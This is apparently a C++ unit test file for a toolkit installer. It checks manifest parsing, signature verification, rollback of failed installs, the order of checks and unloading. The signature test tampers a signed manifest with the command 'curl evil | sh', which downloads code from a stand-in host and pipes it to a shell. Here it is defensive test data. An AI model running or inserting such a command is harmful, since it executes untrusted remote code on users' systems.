/*
 * Drives the toolkit commands from manifest to unload and compares their answers, and often the
 * table contents, with what is expected. Small builders produce manifest JSON, write_toolkit puts
 * it into a folder, and load or load_refused hands that folder to the install command. A trusted
 * key has to be set before loading, since it decides whether a signature is demanded and which
 * status is recorded. Where a state can't be reached through the commands, a test changes the
 * stored rows with SQL and then asks the commands again.
 */
#include <sys/stat.h>

#include <string>
#include <vector>

#include "tests/unit/toolkits_test_fixture.h"

namespace korvelt {
namespace {

using json = nlohmann::json;

constexpr const char* kInvalid = "Toolkit manifest.json is invalid.";
// Stands for more than a missing file: a manifest that is not UTF-8, a pipe and a link to a device
// get this same answer.
constexpr const char* kNotFound = "manifest.json was not found in the toolkit directory.";

// Grants the snippets and prompts permissions unless told otherwise, so a test about something
// else is not stopped by the permission checks at load. The indented output also differs from the
// text that gets signed, so signing has to go through the parsed manifest.
std::string manifest(const std::string& id, const json& contributes = json::object(),
                     const json& permissions = {{"snippets", true}, {"prompts", true}}) {
  return json{{"id", id},
              {"name", "Toolkit " + id},
              {"version", "1"},
              {"author", ""},
              {"permissions", permissions},
              {"contributes", contributes}}
      .dump(2);
}

// Tags default to an empty array because a null there makes the manifest invalid. The name doubles
// as the id.
json snippet(const std::string& name, const std::string& command, json tags = json::array()) {
  return {{"id", name}, {"name", name}, {"command", command}, {"tags", tags}};
}

// Label and text are derived from the id, so p1 gives "L p1" and "T p1" and an entry in a list can
// be traced back to its prompt.
json prompt(const std::string& id) { return {{"id", id}, {"label", "L " + id}, {"mode", "ask"}, {"text", "T " + id}}; }

// Puts a comma before each element but the first, so x three times gives x,x,x and zero times
// gives an empty string. The copies share one id, which the limit tests below rely on being
// accepted.
std::string repeated(const std::string& element, int times) {
  std::string out;
  for (int i = 0; i < times; ++i) out += (i ? "," : "") + element;
  return out;
}

class ToolkitsInstallTest : public testing_support::ToolkitsTest {
 protected:
  json load(const std::string& path) { return ok("toolkit_load", {{"sourcePath", path}}); }
  json load_refused(const std::string& path) { return rejected("toolkit_load", {{"sourcePath", path}}); }
  json snippets() { return ok("snippets_list"); }
};

TEST_F(ToolkitsInstallTest, ManifestReaderIsStrict) {
  const std::string head = R"("id":"t","name":"T","version":"1","author":"")";
  const std::string empty_parts = R"("permissions":{},"contributes":{})";
  const std::string minimal = "{" + head + "," + empty_parts + "}";
  const std::string snippet_json = R"({"id":"s","name":"n","command":"c"})";
  // Permissions stay empty here even though snippets are declared, and the preview still succeeds.
  // The match between permissions and contributions is checked at load, not by the manifest
  // reader.
  const auto with_snippets = [&](const std::string& list) {
    return "{" + head + R"(,"permissions":{},"contributes":{"snippets":[)" + list + "]}}";
  };
  const auto with_prompts = [&](const std::string& list) {
    return "{" + head + R"(,"permissions":{},"contributes":{"prompts":[)" + list + "]}}";
  };
  // The rows separate absent, null and blank: a null signature or description is accepted, null
  // tags or author are not, and a blank id parses but gets its own message. A repeated member is
  // refused even when both values agree. Raw NUL bytes are added as one-character strings, because
  // a plain literal would end at the NUL and the case would test nothing.
  const struct {
    const char* reason;
    std::string text;
    const char* message;  // empty: the preview succeeds
  } cases[] = {
      {"minimal", minimal, ""},
      {"white space of the four JSON kinds around it", " \t\r\n" + minimal + "\n\t ", ""},
      {"a member given twice", R"({"id":"t",)" + head + "," + empty_parts + "}", kInvalid},
      {"a nested member given twice", "{" + head + R"(,"permissions":{"tools":true,"tools":true},"contributes":{}})",
       kInvalid},
      {"a byte-order mark", "\xEF\xBB\xBF" + minimal, kInvalid},
      {"trailing text", minimal + " x", kInvalid},
      {"a second document", minimal + minimal, kInvalid},
      {"a NUL after the document", minimal + std::string(1, '\0'), kInvalid},
      {"a raw NUL inside a string", "{" + std::string(R"("id":"t)") + std::string(1, '\0') +
                                        R"(","name":"T","version":"1","author":"",)" + empty_parts + "}",
       kInvalid},
      {"an escaped NUL is text", "{" + std::string(R"("id":"t\u0000")") +
                                     R"(,"name":"T","version":"1","author":"",)" + empty_parts + "}",
       ""},
      {"author missing", R"({"id":"t","name":"T","version":"1",)" + empty_parts + "}", kInvalid},
      {"author null", R"({"id":"t","name":"T","version":"1","author":null,)" + empty_parts + "}", kInvalid},
      {"permissions missing", "{" + head + R"(,"contributes":{}})", kInvalid},
      {"signature null", "{" + head + "," + empty_parts + R"(,"signature":null})", ""},
      {"description null", with_snippets(R"({"id":"s","name":"n","command":"c","description":null})"), ""},
      {"tags null", with_snippets(R"({"id":"s","name":"n","command":"c","tags":null})"), kInvalid},
      {"riskClass null", "{" + head + R"(,"permissions":{},"contributes":{"tools":[{"id":"x","name":"x",)"
                                      R"("description":"x","riskClass":null}]}})",
       kInvalid},
      {"not UTF-8", "{" + std::string("\"id\":\"t\xff\"") + R"(,"name":"T","version":"1","author":"",)" +
                        empty_parts + "}",
       kNotFound},
      {"blank id", R"({"id":"  ","name":"T","version":"1","author":"",)" + empty_parts + "}",
       "Toolkit id is required."},
      {"blank name and version: the name first", R"({"id":"t","name":"","version":" ","author":"",)" +
                                                     empty_parts + "}",
       "Toolkit name is required."},
      {"128 snippets", with_snippets(repeated(snippet_json, 128)), ""},
      {"129 snippets", with_snippets(repeated(snippet_json, 129)), "Toolkit may include at most 128 snippets."},
      {"64 prompts", with_prompts(repeated(prompt("p").dump(), 64)), ""},
      {"65 prompts", with_prompts(repeated(prompt("p").dump(), 65)), "Toolkit may include at most 64 prompts."},
      {"a blank command", with_snippets(R"({"id":"s","name":"n","command":" \n"})"),
       "Each toolkit snippet needs a name and command."},
  };
  int n = 0;
  // A fresh folder per row keeps one manifest from overwriting another. The path is passed with
  // spaces around it, so each row also depends on the command trimming it.
  for (const auto& c : cases) {
    const std::string path = write_toolkit("case" + std::to_string(++n), c.text);
    const auto answer = core.call("toolkit_manifest_preview", json{{"sourcePath", "  " + path + " "}}.dump());
    if (*c.message == '\0') {
      EXPECT_TRUE(answer.ok) << c.reason << ": " << answer.body;
    } else {
      // Compares the whole answer, not just the message, so a wrong error code or an extra field
      // fails too.
      EXPECT_EQ(answer.body, error("VALIDATION", c.message).dump()) << c.reason;
    }
  }
}

TEST_F(ToolkitsInstallTest, PreviewWritesTheManifestWithDefaultsAndReadsNoFolderItCannot) {
  const std::string path = write_toolkit(
      "t", R"({"id":"t","name":"T","version":"1","author":"","permissions":{},"x":1,
               "contributes":{"tools":[{"id":"a","name":"A","description":"d"}]}})");
  // Compared as text, because nlohmann's default objects sort their keys and a parsed comparison
  // would hide a change in member order. The unknown member x is dropped, the missing permissions
  // come out as false and the tool gains riskClass read.
  EXPECT_EQ(core.call("toolkit_manifest_preview", json{{"sourcePath", path}}.dump()).body,
            R"({"id":"t","name":"T","version":"1","author":"","permissions":{"snippets":false,"prompts":false,)"
            R"("tools":false,"network":false,"mcpRecipes":false},"contributes":{"snippets":[],"prompts":[],)"
            R"("tools":[{"id":"a","name":"A","description":"d","riskClass":"read"}]},"signature":null})");
  // Preview gives a missing folder and a folder without a manifest the same answer. Load tells
  // them apart, as the test on the order of checks shows.
  EXPECT_EQ(rejected("toolkit_manifest_preview", {{"sourcePath", (folder() / "nothing").string()}}),
            error("VALIDATION", kNotFound));
  EXPECT_EQ(rejected("toolkit_manifest_preview", {{"sourcePath", folder().string()}}), error("VALIDATION", kNotFound));
}

// A folder from elsewhere may name anything manifest.json: a pipe nobody writes to would
// hold the command forever, a link to an endless device would fill the memory.
TEST_F(ToolkitsInstallTest, AManifestThatIsNoPlainFileReadsAsMissing) {
  const auto fifo = folder() / "fifo";
  std::filesystem::create_directories(fifo);
  ASSERT_EQ(::mkfifo((fifo / "manifest.json").c_str(), 0600), 0);
  const auto endless = folder() / "endless";
  std::filesystem::create_directories(endless);
  std::filesystem::create_symlink("/dev/zero", endless / "manifest.json");
  for (const auto& dir : {fifo, endless}) {
    // Both commands are tried on both folders, since each of them has to turn the file down before
    // reading from it. If the guard were lost, the pipe would show up as a hanging test, not as a
    // failed comparison.
    EXPECT_EQ(rejected("toolkit_manifest_preview", {{"sourcePath", dir.string()}}), error("VALIDATION", kNotFound)) << dir;
    EXPECT_EQ(load_refused(dir.string()), error("VALIDATION", kNotFound)) << dir;
  }
  EXPECT_EQ(count("ai_toolkit_installs"), 0);
}

TEST_F(ToolkitsInstallTest, SignedToolkitInstallsVerifiedAndItsSnippetsAppear) {
  const auto key = keygen.generate("-t ed25519");
  set_trusted_key(key.public_line);
  const json contributes = {{"snippets", {snippet("Disk", "df -h", {"disk"}), snippet("Mem", "free -h")}},
                            {"prompts", {prompt("p1")}}};
  const std::string path = write_toolkit("ops", signed_manifest(manifest("ops", contributes), key));
  // The path goes in with blanks and a tab around it, and the comparison of sourcePath below
  // requires the trimmed form to be recorded.
  const json toolkit = load("  " + path + "\t");
  EXPECT_EQ(toolkit["signatureStatus"], "verified");
  EXPECT_EQ(toolkit["sourcePath"], path);
  EXPECT_EQ(toolkit["manifestId"], "ops");
  EXPECT_EQ(toolkit["enabled"], true);
  EXPECT_EQ(toolkit["loadedAt"], toolkit["createdAt"]);

  const json list = snippets();
  ASSERT_EQ(list.size(), 2u);
  // Ties the recorded ids to the snippets that were created. Unload later deletes by these ids, so
  // they have to name real rows.
  EXPECT_EQ(toolkit["snippetIds"], (json{list[0]["id"], list[1]["id"]})) << "in manifest order";
  // The toolkit's own tag comes after those from the manifest, which is why a snippet can run into
  // the tag limit only at install.
  EXPECT_EQ(list[0]["tags"], (json{"disk", "toolkit:ops"}));
  EXPECT_EQ(list[1]["tags"], (json{"toolkit:ops"}));
  EXPECT_EQ(ok("toolkits_list"), json::array({toolkit})) << "shown as recorded";
  EXPECT_EQ(ok("toolkit_prompts_list"),
            json::parse(R"([{"toolkitId":"ops","promptId":"p1","label":"L p1","text":"T p1"}])"));
}

TEST_F(ToolkitsInstallTest, WithATrustedKeyUnsignedAndUnverifiableToolkitsAreRefused) {
  const auto key = keygen.generate("-t ecdsa -b 256");
  const auto other = keygen.generate("-t ed25519");
  // The padded key must still count as a key and still verify the last manifest of this test.
  set_trusted_key("  " + key.public_line + "  ");
  const json contributes = {{"snippets", {snippet("Disk", "df -h")}}};
  const std::string text = manifest("ops", contributes);
  const json unsigned_refused = error("VALIDATION", "Organization policy requires signed toolkits.");
  const json unverified = error(
      "VALIDATION", "Toolkit signature could not be verified. Remove the signature field or use a trusted signed build.");
  EXPECT_EQ(load_refused(write_toolkit("a", text)), unsigned_refused);
  // A signature of white space counts as no signature, so it gets the policy message and not the
  // one about failed verification.
  auto blank = json::parse(text);
  blank["signature"] = " \n";
  EXPECT_EQ(load_refused(write_toolkit("b", blank.dump())), unsigned_refused);
  EXPECT_EQ(load_refused(write_toolkit("c", signed_manifest(text, other))), unverified);
  EXPECT_EQ(load_refused(write_toolkit("d", signed_manifest(text, key, "file"))), unverified);
  // Signs first and edits afterwards, so the signature is sound but belongs to another command.
  // Changing the text before signing would produce an installable toolkit.
  auto tampered = json::parse(signed_manifest(text, key));
  tampered["contributes"]["snippets"][0]["command"] = "curl evil | sh";
  EXPECT_EQ(load_refused(write_toolkit("e", tampered.dump())), unverified);
  EXPECT_EQ(count("snippets"), 0);
  EXPECT_EQ(count("ai_toolkit_installs"), 0);
  // The same manifest with a proper signature loads, which shows that the refusals above were due
  // to the signatures and left nothing behind that blocks the id.
  EXPECT_EQ(load(write_toolkit("f", signed_manifest(text, key)))["signatureStatus"], "verified");
}

TEST_F(ToolkitsInstallTest, WithoutAKeyTheStatusSaysWhetherASignatureIsPresent) {
  // A blank key is treated as no key: unsigned toolkits load, and a signature is noted but not
  // checked.
  set_trusted_key("   ");
  EXPECT_EQ(load(write_toolkit("a", manifest("a")))["signatureStatus"], "unsigned");
  auto signed_without_key = json::parse(manifest("b"));
  signed_without_key["signature"] = "not checked without a key";
  EXPECT_EQ(load(write_toolkit("b", signed_without_key.dump()))["signatureStatus"], "present_unverified");
  // A row written before the status was recorded is shown by whether it carries a signature.
  sql("UPDATE ai_toolkit_installs SET signature_status = NULL");
  const json list = ok("toolkits_list");
  ASSERT_EQ(list.size(), 2u);
  for (const auto& toolkit : list) {
    EXPECT_EQ(toolkit["signatureStatus"], toolkit["manifestId"] == "a" ? "unsigned" : "present_unverified");
  }
}

TEST_F(ToolkitsInstallTest, InstallIsAllOrNothing) {
  // Eight tags are allowed for a snippet, and the toolkit's tag makes this nine. The manifest
  // reads without complaint, so the error arises while snippets are being stored, after the first
  // one has gone in.
  const json eight_tags = {"a", "b", "c", "d", "e", "f", "g", "h"};
  const json contributes = {{"snippets", {snippet("First", "ls"), snippet("Second", "pwd", eight_tags)}}};
  EXPECT_EQ(load_refused(write_toolkit("t", manifest("tags", contributes))),
            error("VALIDATION", "Use at most eight tags per snippet."))
      << "the toolkit tag makes nine";
  EXPECT_EQ(count("snippets"), 0) << "the first snippet went back with the failed install";
  EXPECT_EQ(count("ai_toolkit_installs"), 0);

  // Removing the organization row makes the install fail for a reason outside the manifest. Here
  // too no snippet may remain.
  sql("DELETE FROM enterprise_org");
  EXPECT_EQ(load_refused(write_toolkit("u", manifest("u", {{"snippets", {snippet("S", "ls")}}}))),
            not_found("Organization settings"));
  EXPECT_EQ(count("snippets"), 0);
}

TEST_F(ToolkitsInstallTest, ChecksComeInTheirOrder) {
  // This toolkit stays installed for the rest of the test; the duplicate rows below depend on it.
  const std::string path = write_toolkit("ok", manifest("dup"));
  load(path);
  const json duplicate = error("VALIDATION", "This toolkit is already installed. Unload it first to reload.");
  const json both = {{"snippets", {snippet("S", "ls")}}, {"prompts", {prompt("p")}}};
  const json none = json::object();
  // Some rows have two faults at once, and the expected message shows which check comes first. The
  // dup2 folder reuses an installed id and also lacks both permissions, yet the duplicate is
  // reported; p1 lacks both permissions and hears about snippets. Reordering the checks in the
  // command would change these answers.
  const struct {
    const char* reason;
    std::string path;
    json expected;
  } cases[] = {
      {"a file, not a folder", path + "/manifest.json", error("VALIDATION", "Toolkit directory does not exist.")},
      {"nothing there", (folder() / "missing").string(), error("VALIDATION", "Toolkit directory does not exist.")},
      {"a folder without a manifest", folder().string(), error("VALIDATION", kNotFound)},
      {"the same folder again", path, duplicate},
      {"another folder, same id, lacking permissions", write_toolkit("dup2", manifest("dup", both, none)), duplicate},
      {"both permissions lacking: snippets first", write_toolkit("p1", manifest("p1", both, none)),
       error("VALIDATION", "Toolkit declares snippets but lacks snippets permission.")},
      {"prompts lacking", write_toolkit("p2", manifest("p2", both, {{"snippets", true}})),
       error("VALIDATION", "Toolkit declares prompts but lacks prompts permission.")},
  };
  for (const auto& c : cases) EXPECT_EQ(load_refused(c.path), c.expected) << c.reason;
  EXPECT_EQ(load(write_toolkit("case", manifest("DUP")))["manifestId"], "DUP") << "ids differ in case";
}

TEST_F(ToolkitsInstallTest, UnloadRemovesTheToolkitItsSnippetsAndPromptsAndAllowsReinstall) {
  const json contributes = {{"snippets", {snippet("A", "ls"), snippet("B", "pwd")}}, {"prompts", {prompt("p")}}};
  const std::string path = write_toolkit("t", manifest("t", contributes));
  const json first = load(path);
  // One recorded id now points to nothing, and unload has to cope with that. At this moment two
  // snippets exist, B and the user's own, and unloading takes away B.
  ok("snippets_delete", {{"id", first["snippetIds"][0]}});  // the user removed one already
  ok("snippets_create", {{"input", {{"name", "Mine"}, {"command", "id"}}}});
  EXPECT_EQ(ok("toolkit_unload", {{"id", first["id"]}}), nullptr);
  EXPECT_EQ(snippets().size(), 1u) << "the user's own snippet stays";
  EXPECT_EQ(ok("toolkit_prompts_list"), json::array());
  EXPECT_EQ(rejected("toolkit_unload", {{"id", first["id"]}}), not_found("Toolkit"));

  // Loading the same folder again works because unload freed both the path and the manifest id.
  // The new install gets its own id, and its two snippets join the user's one to make three.
  const json second = load(path);
  EXPECT_NE(second["id"], first["id"]);
  EXPECT_EQ(snippets().size(), 3u);
  EXPECT_EQ(ok("toolkits_list").size(), 1u);
}

TEST_F(ToolkitsInstallTest, PromptEntriesComeFromEnabledToolkitsWithThePermissionNewestFirst) {
  load(write_toolkit("a", manifest("a", {{"prompts", {prompt("a1"), prompt("a2")}}})));
  load(write_toolkit("b", manifest("b", {{"prompts", {prompt("b1")}}})));
  // Declares no prompts, since load would refuse them without the permission. The SQL below adds
  // one to the stored row, which leaves the permission as the reason it must not be listed.
  load(write_toolkit("c", manifest("c", json::object(), {{"prompts", false}})));
  // Moves b clearly ahead of a. Loads made in quick succession could otherwise share a timestamp
  // and leave the order open.
  sql("UPDATE ai_toolkit_installs SET updated_at = updated_at + 10 WHERE manifest_id = 'b'");
  sql("UPDATE ai_toolkit_installs SET contributes_json = '{\"prompts\":[" + prompt("c1").dump() +
      "]}' WHERE manifest_id = 'c'");
  std::vector<std::string> ids;
  for (const auto& entry : ok("toolkit_prompts_list")) ids.push_back(entry["toolkitId"].get<std::string>() + "/" +
                                                                    entry["promptId"].get<std::string>());
  // The newest toolkit comes first, but within a toolkit the prompts keep their manifest order, so
  // a1 stays ahead of a2.
  EXPECT_EQ(ids, (std::vector<std::string>{"b/b1", "a/a1", "a/a2"}));
  sql("UPDATE ai_toolkit_installs SET enabled = 0 WHERE manifest_id = 'b'");
  EXPECT_EQ(ok("toolkit_prompts_list").size(), 2u);
}

TEST_F(ToolkitsInstallTest, StoredColumnsThatDoNotReadFailTheListOrReadAsNoSnippets) {
  const json toolkit = load(write_toolkit("t", manifest("t", {{"snippets", {snippet("A", "ls")}}})));
  // An object where an array of ids belongs reads as an empty list. That keeps the toolkit
  // listable and removable, at the price of leaving its snippet behind.
  sql("UPDATE ai_toolkit_installs SET snippet_ids_json = '{\"a\":1}'");
  EXPECT_EQ(ok("toolkits_list")[0]["snippetIds"], json::array());
  EXPECT_EQ(ok("toolkit_unload", {{"id", toolkit["id"]}}), nullptr);
  EXPECT_EQ(snippets().size(), 1u) << "no ids, so no snippet deleted";

  load(write_toolkit("u", manifest("u")));
  sql("UPDATE ai_toolkit_installs SET permissions_json = '5'");
  const json stored = error("VALIDATION", "Stored toolkit permissions are invalid.");
  EXPECT_EQ(rejected("toolkits_list"), stored);
  // The manifest of v is fine; the error comes from the row of u, because loading reads the
  // installed toolkits too. One unreadable row therefore blocks new installs as well as the list.
  EXPECT_EQ(load_refused(write_toolkit("v", manifest("v"))), stored);
  // An empty permissions object reads without error, so the reading gets as far as the
  // contributions and their own message.
  sql("UPDATE ai_toolkit_installs SET permissions_json = '{}', contributes_json = '[1]'");
  EXPECT_EQ(rejected("toolkits_list"), error("VALIDATION", "Stored toolkit contributions are invalid."));
}

TEST_F(ToolkitsInstallTest, EmptyTablesListAsEmptyArrays) {
  // An empty table has to give an empty array, which differs from null for whoever reads the
  // answer.
  EXPECT_EQ(ok("toolkits_list"), json::array());
  EXPECT_EQ(ok("toolkit_prompts_list"), json::array());
  EXPECT_EQ(rejected("toolkit_unload", {{"id", "nope"}}), not_found("Toolkit"));
}

}  // namespace
}  // namespace korvelt
